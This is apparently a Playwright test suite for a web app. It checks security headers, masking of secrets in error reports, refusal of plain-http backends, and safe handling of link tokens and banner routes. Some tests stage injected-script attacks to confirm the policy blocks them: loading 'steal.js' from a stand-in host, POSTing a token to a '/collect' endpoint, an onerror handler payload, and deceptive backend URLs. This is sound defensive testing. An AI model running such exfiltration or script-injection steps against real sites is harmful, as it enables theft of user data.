import type { Page } from '@playwright/test';

import {
  collectReports,
  demoUserToken,
  expect,
  moscow,
  newAccountToken,
  seedLaterStart,
  seedSignIn,
  startAsBusinessOwner,
  test,
  waitForStartup,
} from './fixtures';
import { tapAndType } from './typing';

test.describe('the page policy and headers', () => {
  test('every page of the build carries the policy, no inline script, and the framing rules', async ({
    request,
    stand,
  }) => {
    for (const path of ['/', '/company/demo-company-01', '/oauth-redirect.html', '/oauth-redirect.js']) {
      const answer = await request.get(`${stand.appUrl}${path}`);
      const headers = answer.headers();
      expect(headers['content-security-policy']).toMatch(/^default-src 'self'; script-src 'self';/);
      // No frame shows them, the app's own included: only the chat's page is framed, and always sandboxed.
      expect(headers['content-security-policy']).toMatch(/frame-ancestors 'none'$/);
      expect(headers['x-frame-options']).toBe('DENY');
      expect(headers['x-content-type-options']).toBe('nosniff');
      if (!path.endsWith('.html') && path !== '/' && !path.startsWith('/company')) continue;
      const html = await answer.text();
      expect(html).toContain('<meta http-equiv="Content-Security-Policy"');
      // Every script of a page is a file of the app's own.
      expect(
        [...html.matchAll(/<script\b([^>]*)>/g)].every(([, attributes]) => /\bsrc=/.test(attributes)),
      ).toBe(true);
    }
    const chat = (await request.get(`${stand.appUrl}/chat.html`)).headers();
    expect(chat['content-security-policy']).toMatch(
      /frame-ancestors 'self'; sandbox allow-scripts allow-forms allow-popups$/,
    );
    expect(chat['x-frame-options']).toBe('SAMEORIGIN');
  });

  test.describe('what a script slipped into the page cannot do', () => {
    test.use({ allowedConsoleError: /Content Security Policy|Refused to/ });

    test('run inline, run a text as code or send data to another host', async ({ page, stand }) => {
      await seedLaterStart(page, moscow);
      await page.goto(stand.appUrl);
      await waitForStartup(page);
      const violations: string[] = [];
      await page.exposeFunction('reportViolation', (directive: string) => violations.push(directive));
      const outcome = await page.evaluate(async () => {
        document.addEventListener('securitypolicyviolation', (event) =>
          (window as unknown as { reportViolation: (d: string) => void }).reportViolation(
            event.effectiveDirective,
          ),
        );
        const state = window as unknown as Record<string, unknown>;
        // What each had its chance by: an element's error (or load) event, whose attribute handler runs
        // first when it runs at all, and for the text, a timer set after its own.
        const ended = (node: HTMLElement) =>
          new Promise((resolve) => {
            node.addEventListener('error', resolve);
            node.addEventListener('load', resolve);
          });
        const inline = document.createElement('script');
        inline.textContent = 'window.inlineRan = true';
        document.head.appendChild(inline);
        // A text run as code later, by the page itself (the test's own evaluation is exempt).
        setTimeout('window.textRan = true', 0);
        const textHadItsTurn = new Promise((resolve) => setTimeout(resolve, 0));
        const foreign = document.createElement('script');
        foreign.src = 'http://127.0.0.2:9/steal.js';
        const foreignEnded = ended(foreign);
        document.head.appendChild(foreign);
        let sent = true;
        try {
          await fetch('http://127.0.0.2:9/collect', { method: 'POST', body: 'token' });
        } catch {
          sent = false;
        }
        const handler = document.createElement('img');
        handler.setAttribute('src', 'data:,');
        handler.setAttribute('onerror', 'window.handlerRan = true');
        const handlerEnded = ended(handler);
        document.body.appendChild(handler);
        await Promise.all([textHadItsTurn, foreignEnded, handlerEnded]);
        return { inline: !!state.inlineRan, text: !!state.textRan, sent, handler: !!state.handlerRan };
      });
      expect(outcome).toEqual({ inline: false, text: false, sent: false, handler: false });
      await expect
        .poll(() => [...new Set(violations)].sort())
        .toEqual(expect.arrayContaining(['connect-src', 'script-src', 'script-src-attr', 'script-src-elem']));
    });

    test('frame the app in another site', async ({ browser, stand }) => {
      // A page of its own, without the test's start-up scripts, which the refused frame would also run.
      const context = await browser.newContext();
      const page = await context.newPage();
      const demo = new URL(stand.demoUrl);
      await page.route(`${demo.origin}/framing-test`, (route) =>
        route.fulfill({ contentType: 'text/html', body: `<iframe src="${stand.appUrl}/"></iframe>` }),
      );
      await page.goto(`${demo.origin}/framing-test`);
      // The frame has ended its navigation: the app's page, or the browser's page for a refused frame.
      const frame = await (await page.locator('iframe').elementHandle())?.contentFrame();
      await frame?.waitForLoadState('load');
      expect(await frame?.evaluate(() => !!document.getElementById('root')).catch(() => false)).toBe(false);
      await context.close();
    });
  });
});

/**
 * Runs an inline script in `target`, which its policy refuses, and gives how many refusals the page itself
 * saw once the first has been dispatched (the page carries its policy twice: the header and the meta tag).
 */
async function refuseInlineScript(target: Page): Promise<number> {
  return target.evaluate(
    () =>
      new Promise<number>((done) => {
        let seen = 0;
        document.addEventListener('securitypolicyviolation', () => {
          seen += 1;
          if (seen === 1) setTimeout(() => done(seen), 0);
        });
        const script = document.createElement('script');
        script.textContent = 'window.ran = true';
        document.head.appendChild(script);
      }),
  );
}

// The harness itself: every refusal of the policy, wherever it happens, is among the errors that fail the
// test which caused it. These tests take the refusals they cause back out once they have seen them there.
test.describe('a refusal of the page policy', () => {
  test('in the page, or in a window the page opens, is an error of the test', async ({
    app,
    stand,
    pageErrors,
  }) => {
    const [opened] = await Promise.all([
      app.waitForEvent('popup'),
      app.evaluate((address) => void window.open(address), stand.appUrl),
    ]);
    await waitForStartup(opened);
    for (const target of [app, opened]) {
      const seen = await refuseInlineScript(target);
      const where = target.url();
      const recorded = () => pageErrors.filter((text) => text.includes(where));
      await expect
        .poll(() => recorded().filter((text) => text.startsWith('policy: ')).length)
        .toBeGreaterThanOrEqual(seen);
      expect(recorded().filter((text) => text.startsWith('policy: '))[0]).toContain('by script-src-elem');
      expect(pageErrors.some((text) => text.startsWith('console: ') && text.includes('inline script'))).toBe(
        true,
      );
      pageErrors.splice(0, pageErrors.length);
    }
  });
});

/** Replaces the settings template's entries on their way to the page. */
async function withTemplate(page: Page, demoUrl: string, entries: Record<string, string>) {
  await page.route(`${new URL(demoUrl).origin}/remote-config*`, async (route) => {
    const response = await route.fetch();
    const template = await response.json();
    await route.fulfill({ response, json: { ...template, entries: { ...template.entries, ...entries } } });
  });
}

/** Every request the page sends, as "METHOD address". */
function sentRequests(page: Page): string[] {
  const sent: string[] = [];
  page.on('request', (request) => sent.push(`${request.method()} ${request.url()}`));
  return sent;
}

// Failed requests are the point of these tests; the browser logs them.
test.describe('error reports', () => {
  test.use({ allowedConsoleError: /Failed to load resource/ });

  test('a failed confirmation and a failed search report no token of the link, nothing typed and no place', async ({
    page,
    stand,
    faults,
  }) => {
    const envelopes = await collectReports(page, stand);
    const token = 'e2eVerifyToken7f3a9c';
    const signature = 'e2eSignature51d0b2';
    const typed = 'Секретный запрос';
    await faults.add(
      { path: `/auth/verify/email/${token}`, status: 500, times: 1 },
      { path: '/search', status: 500 },
    );
    await seedLaterStart(page, moscow);
    await seedSignIn(page);
    await page.goto(`${stand.appUrl}/auth/verify/email/${token}?expires=1767225600&signature=${signature}`);
    await waitForStartup(page);
    const events = () => envelopes.filter((body) => body.includes('"type":"event"')).join('\n');
    // The confirmation's report names its endpoint with the token masked.
    await expect.poll(events).toContain('/auth/verify/email/********","method":"GET"');

    // A later report of the session: its breadcrumbs hold the page's earlier address and requests.
    await page.getByTestId('feed.header.search').tap();
    await tapAndType(page, page.getByTestId('search.input'), typed, { replace: true });
    await expect.poll(events).toContain('/search","method":"GET"');
    expect(events()).toContain('"filter[search]":"********"');
    expect(events()).toContain('"location":"********"');

    const everything = envelopes.join('\n');
    for (const secret of [
      token,
      signature,
      typed.split(' ')[0],
      encodeURIComponent(typed.split(' ')[0]),
      String(moscow.lat),
      String(moscow.long),
      demoUserToken,
      // The demo user's name, e-mail and phone.
      'Анна',
      'anna.demo@example.ru',
      '79000000001',
    ]) {
      expect(everything, secret).not.toContain(secret);
    }
  });
});

test.describe('a backend address over plain http', () => {
  const hostile = [
    'http://api.example.test',
    'http://10.0.0.5:4010',
    'http://127.0.0.1.example.test',
    'http://127.0.0.1@api.example.test',
  ];
  for (const address of hostile) {
    test(`${address} in a first template leaves the app without settings and sends nothing there`, async ({
      page,
      stand,
    }) => {
      const sent = sentRequests(page);
      await withTemplate(page, stand.demoUrl, { api_url: address });
      await page.goto(stand.appUrl);
      await expect(page.getByTestId('startup.configUnavailable')).toBeVisible();
      const own = [new URL(stand.appUrl).origin, new URL(stand.demoUrl).origin];
      expect(sent.filter((line) => !own.includes(new URL(line.split(' ')[1]).origin))).toEqual([]);
    });
  }

  test('a later template naming one is refused: the stored backend stays, and the password goes to it', async ({
    page,
    stand,
    request,
  }) => {
    const email = `e2e.http.${Date.now().toString(36)}@example.ru`;
    const registered = await request.post(`${stand.demoUrl}/auth/register/email`, {
      data: { email, password: 'secret1' },
    });
    expect(registered.status()).toBe(200);
    await seedLaterStart(page, moscow);
    await page.goto(`${stand.appUrl}/signin`);
    await waitForStartup(page);

    const sent = sentRequests(page);
    await withTemplate(page, stand.demoUrl, { api_url: 'http://api.example.test' });
    await page.goto(`${stand.appUrl}/signin`);
    await waitForStartup(page);
    await page.getByTestId('login.enter').tap();
    await tapAndType(page, page.getByTestId('enter.username'), email);
    await tapAndType(page, page.getByTestId('enter.password'), 'secret1');
    await page.getByTestId('enter.submit').tap();
    await expect(page.getByTestId('feed')).toBeVisible();
    const posts = sent.filter((line) => line.startsWith('POST ') && line.includes('/auth/'));
    expect(posts.length).toBeGreaterThan(0);
    expect(posts.every((line) => line.startsWith(`POST ${stand.demoUrl}/`))).toBe(true);
    expect(sent.some((line) => line.includes('api.example.test'))).toBe(false);
    const active = await page.evaluate(() => window.localStorage.getItem('@remoteConfig/active'));
    expect(JSON.parse(active ?? '{}').api_url).toBe(stand.demoUrl);
  });
});

test.describe('the token of a verification link', () => {
  // The demo refuses a token it never issued.
  test.use({ allowedConsoleError: /Failed to load resource/ });

  // A browser reads "%2E%2E" and its kin as a step up before the app sees the address, and the static
  // server refuses an encoded slash (the app's own refusal of a dot token is a unit test's); what does reach
  // the app as a token goes as one segment of the confirmation, with the link's own query only.
  for (const token of ['e2eToken1', 'x%3Fexpires%3D9%23y', '%D1%82%D0%BE%D0%BA%D0%B5%D0%BD%20%2B']) {
    test(`"${token}" stays one segment of the confirmation, which leads to the tabs`, async ({
      page,
      stand,
    }) => {
      const sent = sentRequests(page);
      await seedLaterStart(page, moscow);
      await seedSignIn(page);
      await page.goto(`${stand.appUrl}/auth/verify/email/${token}?expires=0&signature=e2e`);
      await waitForStartup(page);
      const verifying = () =>
        sent
          .filter((line) => line.includes(` ${stand.demoUrl}/auth/verify`))
          .map((line) => new URL(line.split(' ')[1]));
      await expect.poll(() => verifying().length).toBe(1);
      const [address] = verifying();
      expect(address.pathname).toMatch(/^\/auth\/verify\/email\/[^/]+$/);
      expect([...address.searchParams]).toEqual([
        ['expires', '0'],
        ['signature', 'e2e'],
      ]);
      await expect(page.getByTestId('feed')).toBeVisible();
    });
  }
});

test.describe('backend data', () => {
  test('a direction override in a review stays in the review: the card’s own "... Еще" follows it as written', async ({
    page,
    stand,
  }) => {
    const override = '\u202E';
    await page.route(
      (url) => /^(\/v2)?\/companies\/demo-company-03$/.test(url.pathname),
      async (route) => {
        const response = await route.fetch();
        const answer = await response.json();
        const review = answer.data.latestReview;
        review.content = { ...review.content, comment: `${override}${'а'.repeat(130)}` };
        review.user = { ...review.user, first_name: `${override}Анна` };
        await route.fulfill({ response, json: answer });
      },
    );
    await seedLaterStart(page, moscow);
    await page.goto(`${stand.appUrl}/company/demo-company-03`);
    await waitForStartup(page);
    const block = page.getByTestId('pageCompany.reviews');
    const comment = block.getByTestId(/^review\.\d+\.comment$/);
    await expect(comment).toHaveText(`${'а'.repeat(120)}... Еще`);
    const shown = await block.evaluate((node) => node.textContent ?? '');
    expect(shown).toContain('Анна');
    expect(shown).not.toMatch(/[\u061C\u200E\u200F\u202A-\u202E\u2066-\u2069]/);
  });

  test.describe('a banner that names a screen', () => {
    /** The feed, with its first main banner opening `screen`. */
    async function feedWithBannerTo(page: Page, appUrl: string, screen: string) {
      await page.route(
        (url) => url.pathname === '/blocks/app-main',
        async (route) => {
          const response = await route.fetch();
          const block = await response.json();
          const [first, ...rest] = block.data?.banners ?? block.banners;
          const banners = [{ ...first, target_action: 'screen', target_screen: screen }, ...rest];
          await route.fulfill({
            response,
            json: block.data ? { ...block, data: { ...block.data, banners } } : { ...block, banners },
          });
        },
      );
      await seedLaterStart(page, moscow);
      await page.goto(appUrl);
      await waitForStartup(page);
      const banner = page.locator('[data-testid^="feed.block.app-main."][data-testid$=".banner.app-main-1"]');
      await expect(banner.first()).toBeVisible();
      return banner.first();
    }

    const rows = [
      { screen: 'PageSearch', guest: 'pageSearch' },
      { screen: 'BusinessProfile', guest: 'login.enter' },
      { screen: 'ProfileSettingsProfile', guest: 'login.enter' },
    ];
    for (const { screen, guest } of rows) {
      test(`"${screen}" opens ${guest} for a guest`, async ({ page, stand }) => {
        const banner = await feedWithBannerTo(page, stand.appUrl, screen);
        await banner.tap();
        await expect(page.getByTestId(guest)).toBeVisible();
      });
    }

    for (const screen of ['NewPassword', 'VerifySMS', 'Filter']) {
      test(`"${screen}", a step that needs what another screen hands over, opens nothing`, async ({
        page,
        stand,
      }) => {
        const banner = await feedWithBannerTo(page, stand.appUrl, screen);
        const before = page.url();
        await banner.tap();
        // A banner's screen opens from the tap's own handler: once the page has drawn twice and gone idle,
        // whatever the tap opens has opened.
        await page.evaluate(
          () =>
            new Promise((done) =>
              requestAnimationFrame(() => requestAnimationFrame(() => requestIdleCallback(done))),
            ),
        );
        expect(page.url()).toBe(before);
        await expect(page.getByTestId('feed')).toBeVisible();
        await expect(page.getByTestId('newPassword.password')).toHaveCount(0);
      });
    }

    test('"BusinessProfile" opens the business sign-up for a parent', async ({ page, stand, request }) => {
      await seedSignIn(page, await newAccountToken(request, stand.demoUrl));
      const banner = await feedWithBannerTo(page, stand.appUrl, 'BusinessProfile');
      await banner.tap();
      await expect(page.getByTestId('businessRegister.picture.0')).toBeVisible();
    });
  });

  test.describe('a content page whose button names a business screen', () => {
    // The demo's page on direct transitions ends on the business-only "PageRuleSuccess".
    async function tapThrough(page: Page, appUrl: string) {
      await seedLaterStart(page, moscow);
      await page.goto(`${appUrl}/contents/business-activity-direct-transitions`);
      await waitForStartup(page);
      await expect(page.getByTestId('pageContent.button')).toContainText(/Узнать правило успеха/i);
      await page.getByTestId('pageContent.button').tap();
    }

    test('sends a guest to the sign-in', async ({ page, stand }) => {
      await tapThrough(page, stand.appUrl);
      await expect(page.getByTestId('login.enter')).toBeVisible();
      await expect(page.getByTestId('pageRuleSuccess')).toHaveCount(0);
    });

    test('sends a parent to the business sign-up', async ({ page, stand, request }) => {
      await seedSignIn(page, await newAccountToken(request, stand.demoUrl));
      await tapThrough(page, stand.appUrl);
      await expect(page.getByTestId('businessRegister.picture.0')).toBeVisible();
      await expect(page.getByTestId('pageRuleSuccess')).toHaveCount(0);
    });

    test('opens it for a business owner', async ({ page, stand, request }) => {
      await startAsBusinessOwner(page, request, stand, {
        path: '/contents/business-activity-direct-transitions',
      });
      await page.getByTestId('pageContent.button').tap();
      await expect(page.getByTestId('pageRuleSuccess')).toBeVisible();
    });
  });
});
